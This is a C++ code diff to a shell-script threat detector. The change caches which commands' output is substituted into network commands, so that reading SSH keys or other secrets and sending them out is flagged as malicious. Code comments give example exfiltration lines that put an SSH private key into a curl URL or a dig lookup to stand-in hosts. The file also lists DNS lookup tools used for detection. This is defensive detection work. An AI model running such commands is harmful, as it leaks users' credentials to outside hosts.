@@ -166,6 +166,8 @@ class ScriptJudge {
   }
 
   std::unordered_set<int> socket_fds_;
+  // Commands whose output becomes part of what a network command sends (made when needed).
+  std::optional<std::unordered_set<int>> sent_through_substitution_;
   bool dynamic_sockets_ = false;  // zsh's ztcp hands out descriptors in variables
   std::set<std::string> fifos_;
   struct Download {
@@ -672,13 +674,17 @@ class ScriptJudge {
     for (const Redirect& r : c.redirects) {
       if (r.op == "<") read.push_back(r.target.text);
     }
-    const bool sends =
-        is_network_sender(v) || in_pipeline_with_sender(i) || substituted_into_sender(i);
+    // Where the secrets go is asked only once one is read: the substitution check looks at
+    // every command of the script.
+    std::optional<bool> sends;
     for (const std::string& path : read) {
       if (path.find(' ') != std::string::npos) continue;  // a command line, not a path
       const std::string what = secret_kind(path);
       if (what.empty()) continue;
-      if (sends) {
+      if (!sends) {
+        sends = is_network_sender(v) || in_pipeline_with_sender(i) || substituted_into_sender(i);
+      }
+      if (*sends) {
         judge_.add(ThreatLevel::MALICIOUS, "Sends " + what + " to the network", c.source);
       } else {
         judge_.add(ThreatLevel::SUSPICIOUS, "Reads " + what, c.source);
@@ -702,32 +708,34 @@ class ScriptJudge {
   // Command i runs inside a substitution that becomes part of what a network command sends:
   // its address or data (`curl http://x/$(cat ~/.ssh/id_rsa)`), or a name looked up
   // (`dig $(cat key | base64).x.example`), which goes out in the query.
-  bool substituted_into_sender(std::size_t i) const {
+  bool substituted_into_sender(std::size_t i) {
     if (command(i).substitution < 0) return false;
-    static constexpr std::array<std::string_view, 6> kLookups = {"dig",  "nslookup", "host",
-                                                                 "drill", "ping",    "ping6"};
-    for (std::size_t j = 0; j < views_.size(); ++j) {
-      const CommandView& v = views_[j];
-      if (j == i || v.inert ||
-          !(is_network_sender(v) ||
-            std::find(kLookups.begin(), kLookups.end(), v.program) != kLookups.end())) {
-        continue;
-      }
-      const auto& words = command(j).words;
-      for (std::size_t k = v.start + 1; k < words.size(); ++k) {
-        const Word& w = words[k];
-        // Credentials given as credentials (a header, a user, a password) go where the user
-        // sends them; only what ends up in the address, the data or a looked-up name is judged.
-        if (credential_option(w.text) || credential_option(words[k - 1].text)) continue;
-        for (int s : w.substitutions) {
-          const auto& inside = script_.substitutions[static_cast<std::size_t>(s)].commands;
-          if (std::find(inside.begin(), inside.end(), static_cast<int>(i)) != inside.end()) {
-            return true;
+    if (!sent_through_substitution_) {
+      // Made once per script, on the first secret read inside a substitution.
+      static constexpr std::array<std::string_view, 6> kLookups = {"dig",  "nslookup", "host",
+                                                                   "drill", "ping",    "ping6"};
+      auto& sent = sent_through_substitution_.emplace();
+      for (std::size_t j = 0; j < views_.size(); ++j) {
+        const CommandView& v = views_[j];
+        if (v.inert ||
+            !(is_network_sender(v) ||
+              std::find(kLookups.begin(), kLookups.end(), v.program) != kLookups.end())) {
+          continue;
+        }
+        const auto& words = command(j).words;
+        for (std::size_t k = v.start + 1; k < words.size(); ++k) {
+          const Word& w = words[k];
+          // Credentials given as credentials (a header, a user, a password) go where the user
+          // sends them; only what ends up in the address, the data or a looked-up name counts.
+          if (credential_option(w.text) || credential_option(words[k - 1].text)) continue;
+          for (int s : w.substitutions) {
+            const auto& inside = script_.substitutions[static_cast<std::size_t>(s)].commands;
+            sent.insert(inside.begin(), inside.end());
           }
         }
       }
     }
-    return false;
+    return sent_through_substitution_->contains(static_cast<int>(i));
   }
 
   bool in_pipeline_with_sender(std::size_t i) const {
